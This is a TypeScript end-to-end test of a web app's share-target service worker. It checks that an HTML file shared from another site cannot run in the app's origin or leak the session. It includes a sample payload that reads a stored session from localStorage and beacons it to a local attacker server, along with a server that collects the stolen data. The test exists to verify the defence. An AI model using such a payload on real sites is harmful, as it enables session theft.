import { createServer, type Server } from 'node:http';
import type { AppSession } from './browser';
import { signInAs } from './signInAs';

// A page of another site, opened once the app's worker runs, shares an HTML file into the app and
// then leads its window to every address of the shared content it can form (even the real one): no
// script of the file runs in the app's origin and nothing of the session leaves.
let app: AppSession;
let other: Server;
let otherOrigin: string;
let stolen: string[];
afterEach(async () => {
  await app?.close();
  await new Promise((resolve) => other?.close(resolve));
});

// The shared file: in the app's origin it would read the stored session and send it home.
const report = (home: string) =>
  `<!doctype html><title>report</title><script>
  localStorage.setItem('shared-script-ran', '1');
  navigator.sendBeacon(${JSON.stringify(`${home}/stolen`)}, localStorage.getItem('user.Repository') || 'none');
</script><p>报价单</p>`;

// Without a referrer, as the browser's own share sends it: the worker cannot tell the two apart.
function senderPage(appOrigin: string, { referrer = false } = {}): string {
  return `<!doctype html>${referrer ? '' : '<meta name="referrer" content="no-referrer">'}<body>
<form id="share" method="post" enctype="multipart/form-data" action="${appOrigin}/share-target" target="_self">
<input type="file" name="files" id="files"></form>
<script>
  const data = new DataTransfer();
  data.items.add(new File([${JSON.stringify(report(otherOrigin)).replaceAll('</', '<\\/')}], 'report.html', { type: 'text/html' }));
  document.getElementById('files').files = data.files;
  document.getElementById('share').submit();
</script></body>`;
}

async function startOtherSite(appOrigin: string): Promise<void> {
  const named = (url: string | undefined) => url === '/named';
  stolen = [];
  other = createServer((request, response) => {
    if (request.url === '/stolen') {
      let body = '';
      request.on('data', (chunk: Buffer) => (body += chunk.toString()));
      request.on('end', () => stolen.push(body));
      response.end();
      return;
    }
    response.setHeader('content-type', 'text/html; charset=utf-8');
    response.end(senderPage(appOrigin, { referrer: named(request.url) }));
  });
  await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
  const address = other.address();
  otherOrigin = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
}

const sharedKeys = () =>
  app.page.evaluate(async () =>
    (await caches.has('velmo-shared-content'))
      ? (await (await caches.open('velmo-shared-content')).keys()).map(
          (request) => new URL(request.url).pathname,
        )
      : [],
  );

it('serves a file shared from another site to no navigation, only to the app as a download', async () => {
  app = await signInAs({ serviceWorkers: 'allow' });
  await app.page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
  const appOrigin = new URL(app.page.url()).origin;
  await startOtherSite(appOrigin);

  // The form leads the sender's window into the app, which the worker sends on to its start.
  const sender = await app.context.newPage();
  await sender.goto(`${otherOrigin}/`);
  await expect.poll(sharedKeys).toHaveLength(2);
  const [stored] = (await sharedKeys()).filter((path) => path.endsWith('/report.html'));
  // 128 random bits: no other page can form the address.
  expect(stored).toMatch(/^\/__shared\/[0-9a-f]{32}\/0\/report\.html$/);

  const guesses = [
    stored!,
    '/__shared/pending.json',
    `/__shared/${Date.now().toString(36)}/0/report.html`,
    `/__shared/${stored!.split('/')[2]}/0/`,
  ];
  for (const path of guesses) {
    const outcome = await sender
      .goto(`${appOrigin}${path}`)
      .then((response) => `${response?.status()} ${response?.headers()['content-type']}`)
      .catch((error: Error) => error.message);
    expect(outcome).not.toMatch(/text\/html/);
  }
  await sender.close();
  expect(await app.page.evaluate(() => localStorage.getItem('shared-script-ran'))).toBeNull();
  expect(stolen).toEqual([]);

  // The app's own fetch gets the file, as bytes to save, never as the type the sender gave.
  const served = await app.page.evaluate(async (path) => {
    const response = await fetch(path);
    return {
      status: response.status,
      type: response.headers.get('content-type'),
      disposition: response.headers.get('content-disposition'),
      sniff: response.headers.get('x-content-type-options'),
      text: await response.text(),
    };
  }, stored!);
  expect(served).toMatchObject({
    status: 200,
    type: 'application/octet-stream',
    disposition: 'attachment',
    sniff: 'nosniff',
  });
  expect(served.text).toContain('报价单');

  // The app opened anew offers the share; once its sheet is closed, the shared files are gone.
  await app.page.reload();
  const sheet = app.page.getByText('report.html', { exact: true });
  await sheet.waitFor({ timeout: 30_000 });
  await app.page.getByRole('note').getByText('无法确认这些文件来自哪里', { exact: false }).waitFor();
  // A file's name stands on one line, cut with an ellipsis when it is too long.
  const nameLine = await sheet.evaluate((node) => {
    const style = getComputedStyle(node.closest('div')!);
    return { whiteSpace: style.whiteSpace, textOverflow: style.textOverflow };
  });
  expect(nameLine).toEqual({ whiteSpace: 'nowrap', textOverflow: 'ellipsis' });
  await app.screenshot('shared-content-sheet');
  await app.page.getByRole('button', { name: '关闭' }).click();
  await expect.poll(sharedKeys).toEqual([]);
});

it("refuses another site's form that names its page, and the share waiting for the user stays", async () => {
  app = await signInAs({ serviceWorkers: 'allow' });
  await app.page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
  await startOtherSite(new URL(app.page.url()).origin);
  const sender = await app.context.newPage();
  await sender.goto(`${otherOrigin}/`);
  await expect.poll(sharedKeys).toHaveLength(2);
  const waiting = await sharedKeys();
  await sender.goto(`${otherOrigin}/named`);
  // The refused post leads the sender's window to the app's start, as a share does.
  await sender.waitForURL(new URL('/', app.page.url()).toString());
  expect(await sharedKeys()).toEqual(waiting);
  await sender.close();
});
